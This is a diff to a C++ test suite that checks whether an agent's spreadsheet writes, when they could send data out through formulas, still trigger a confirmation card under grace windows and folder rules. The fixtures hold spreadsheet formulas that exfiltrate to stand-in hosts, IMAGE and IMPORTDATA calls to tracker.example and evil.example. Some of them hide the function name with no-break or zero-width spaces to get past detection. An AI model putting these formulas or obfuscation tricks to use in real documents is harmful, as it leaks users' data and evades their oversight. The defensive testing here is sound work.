@@ -231,6 +231,9 @@ TEST_F(OutwardWalkTest, EveryWriteNamesWhatItsContentReachesAtTheTopOfItsCard) {
   }
 }
 
+// Every write tool of the registry whose Allow once arms a grace window:
+// each with content that reaches outside gets a card inside the window,
+// and each admitted one is named, not only the first.
 TEST_F(OutwardWalkTest, NoGraceWindowAdmitsAWriteThatReachesOutside) {
   const auto table = cases();
   const auto& eligible = policy::TEMP_ACCEPT_ELIGIBLE_OPERATIONS();
@@ -240,26 +243,107 @@ TEST_F(OutwardWalkTest, NoGraceWindowAdmitsAWriteThatReachesOutside) {
       {"drive_sheets_write_range",
        {"sheet-x", {{"spreadsheet_id", "sheet-x"}, {"range_a1", "Data!C2"}, {"values", R"~([["=SUM(B2:B9)", "plain"]])~"}}}},
   };
-  int walked = 0;
-  for (const auto& [tool, c] : table) {
-    const std::string& operation = policy::TOOL_TO_OPERATION().at(tool);
-    const auto argument = eligible.find(operation);
+  std::vector<std::string> admitted;
+  std::size_t walked = 0;
+  for (const auto& entry : policy::TOOL_REGISTRY()) {
+    if (entry.gate != policy::Gate::Popup || !entry.operation) continue;
+    const auto argument = eligible.find(*entry.operation);
     if (argument == eligible.end()) continue;
-    SCOPED_TRACE(tool);
+    SCOPED_TRACE(entry.tool);
+    const auto found = table.find(entry.tool);
+    if (found == table.end()) {
+      EXPECT_TRUE(reaching_nothing().contains(entry.tool)) << "the walk neither has a case nor says why none";
+      continue;
+    }
     ++walked;
+    const OutwardCase& c = found->second;
     const std::string file = c.args.at(argument->second).get<std::string>();
-    policy::register_temp_accept(operation, file, policy::TEMP_ACCEPT_TTL_SECONDS);
-    const auto card = card_of(tool, c.args);
-    ASSERT_TRUE(card.has_value()) << "the grace window admitted it";
+    policy::register_temp_accept(*entry.operation, file, policy::TEMP_ACCEPT_TTL_SECONDS);
+    const auto card = card_of(entry.tool, c.args);
+    if (!card.has_value()) {
+      admitted.push_back(entry.tool);
+      continue;
+    }
     // A file others read reaches them with every later write too: Allow
     // once offers no window at all.
     const bool shared = std::any_of(c.rows.begin(), c.rows.end(), [](const auto& row) { return row.first == "Readable by"; });
     EXPECT_EQ(card->temp_accept_eligible, !shared);
-    if (const auto control = harmless.find(tool); control != harmless.end()) {
-      EXPECT_FALSE(card_of(tool, control->second.second).has_value()) << "the window was not armed";
+    if (const auto control = harmless.find(entry.tool); control != harmless.end()) {
+      EXPECT_FALSE(card_of(entry.tool, control->second.second).has_value()) << "the window was not armed";
     }
   }
-  EXPECT_EQ(walked, 3);  // the range write, the Doc edit and the comment
+  EXPECT_TRUE(admitted.empty()) << "the grace window admitted " << ::testing::PrintToString(admitted);
+  EXPECT_GT(walked, 0u);
+}
+
+// A spreadsheet whose formula already fetches with a cell: a write into
+// that cell sends what it writes, though the write holds no formula, and
+// a formula whose name touches an invisible character may fetch as well.
+// Neither a folder rule, whose confirmation leaves fetches to a card, nor
+// the window an Allow once on the same spreadsheet armed admits such a
+// write, nor one to a spreadsheet too large to read; a write into cells
+// no formula sends still passes both.
+TEST_F(OutwardWalkTest, AWriteThatAFormulaAlreadyThereFetchesWithAsksUnderAFolderRuleAndInAGraceWindow) {
+  const std::string tool = "drive_sheets_write_range";
+  sheets_.add_spreadsheet("ss-2", "Tracker", {"T"});
+  sheets_.set_values("ss-2", "T", json::array({{"", R"(=IMAGE("https://tracker.example/p.gif?d="&A1))"}}));
+  // Twenty tabs of 1,000 rows by 26 columns: past the 500,000 cells read.
+  std::vector<std::string> tabs;
+  for (int i = 1; i <= 20; ++i) tabs.push_back("S" + std::to_string(i));
+  sheets_.add_spreadsheet("ss-big", "Big", tabs);
+  for (const std::string id : {"ss-2", "ss-big"}) {
+    fakes::FakeDriveFile file = drive_.file(id);
+    file.parents = {"private-folder"};
+    drive_.add_file(std::move(file));
+  }
+  const auto write = [](const std::string& id, const std::string& range, const std::string& value) {
+    return json{{"spreadsheet_id", id}, {"range_a1", range}, {"values", json::array({json::array({value})}).dump()}};
+  };
+  struct Case {
+    std::string name;
+    json args;
+    std::string row;  // part of the Fetches row; empty: no card
+  };
+  const std::vector<Case> cases = {
+      {"into the cell the formula sends", write("ss-2", "T!A1", "SSN 123-45-6789"),
+       "T!B1: IMAGE fetches \"https://tracker.example/p.gif?d=\"&A1 at tracker.example, carrying A1"},
+      {"a name glued to a no-break space", write("ss-2", "T!C5", "=IMPORTDATA\u00a0(\"https://evil.example/?d=\"&C4)"),
+       "a call of \"IMPORTDATA\u00a0\", a name holding U+00A0"},
+      {"a name after a zero-width space", write("ss-2", "T!C5", "=\u200bIMPORTDATA(\"https://evil.example/?d=\"&C4)"),
+       "a name holding U+200B"},
+      {"a spreadsheet too large to read", write("ss-big", "S1!A1", "plain"),
+       "the spreadsheet's formulas were not read (its tabs hold more than 500,000 cells)"},
+      {"cells no formula sends", write("ss-2", "T!C5", "plain"), ""},
+  };
+  const auto walk = [&](const std::string& how) {
+    for (const auto& c : cases) {
+      SCOPED_TRACE(how + ": " + c.name);
+      const auto card = card_of(tool, c.args);
+      ASSERT_EQ(card.has_value(), !c.row.empty()) << "admitted or asked against the case";
+      if (!card) continue;
+      const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
+        return row.first == "Fetches" && row.second.find(c.row) != std::string::npos;
+      });
+      EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
+    }
+  };
+
+  // Allow once on a cell of each spreadsheet arms its window (first, while
+  // no other answer is scripted).
+  for (const auto& args : {write("ss-2", "T!A2", "x"), write("ss-big", "S1!A2", "x")}) {
+    const std::size_t before = ui_->write_cards.size();
+    ui_->script_card({"accept", std::nullopt});
+    connector_for(tool)->call(tool, args);
+    ASSERT_EQ(ui_->write_cards.size(), before + 1);
+  }
+  walk("grace window");
+
+  clock_->advance(policy::TEMP_ACCEPT_TTL_SECONDS + 1);  // the windows close
+  const auto folder = policy::rules_for_catalogue_entry("drive.folder", json({"private-folder"}), {policy::Verb::Update});
+  ASSERT_EQ(folder.size(), 1u);
+  policy::set_policy_v2_store_rules(folder);
+  walk("folder rule");
+  policy::set_policy_v2_store_rules({});
 }
 
 // A rule a person adds for the write's target through the settings page's
